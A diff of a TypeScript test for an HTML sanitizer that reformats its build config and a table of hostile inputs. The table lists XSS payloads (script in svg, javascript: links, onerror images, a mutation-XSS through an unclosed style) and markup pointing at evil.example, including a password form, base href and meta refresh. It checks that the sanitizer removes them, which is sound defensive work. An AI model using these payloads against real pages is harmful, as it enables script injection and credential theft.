@@ -13,11 +13,7 @@ async function sanitizerBundle(): Promise<string> {
     build: {
       write: false,
       minify: false,
-      lib: {
-        entry: fileURLToPath(new URL('../src/lib/sanitize.ts', import.meta.url)),
-        formats: ['iife'],
-        name: 'Sanitizer',
-      },
+      lib: { entry: fileURLToPath(new URL('../src/lib/sanitize.ts', import.meta.url)), formats: ['iife'], name: 'Sanitizer' },
     },
   })
   const output = (Array.isArray(result) ? result[0] : result) as Rolldown.RolldownOutput
@@ -45,21 +41,13 @@ const hostile: Array<[string, string, string]> = [
   ['a form', '<form action="https://evil.example"><input name="pw"><button>Go</button></form>', 'form, input, button'],
   ['text fields and choices', '<textarea>x</textarea><select><option>a</option></select>', 'textarea, select, option'],
   ['embedded objects', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
-  [
-    'an svg with a script',
-    '<svg><script>alert(1)</script><a href="javascript:alert(1)">x</a></svg>',
-    'svg, script, [href]',
-  ],
+  ['an svg with a script', '<svg><script>alert(1)</script><a href="javascript:alert(1)">x</a></svg>', 'svg, script, [href]'],
   ['a base address', '<base href="https://evil.example/">', 'base'],
   ['a page refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
   ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">', 'link'],
   ['a template smuggling a script', '<template><script>alert(1)</script></template>', 'template, script'],
   ['markup that breaks out of a comment', '<!--<img src=x onerror=alert(1)>-->', 'img'],
-  [
-    'a mutation through an unclosed style',
-    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
-    'style, [onerror]',
-  ],
+  ['a mutation through an unclosed style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">', 'style, [onerror]'],
 ]
 
 test('removes what runs code, loads documents or takes input', async ({ page }) => {
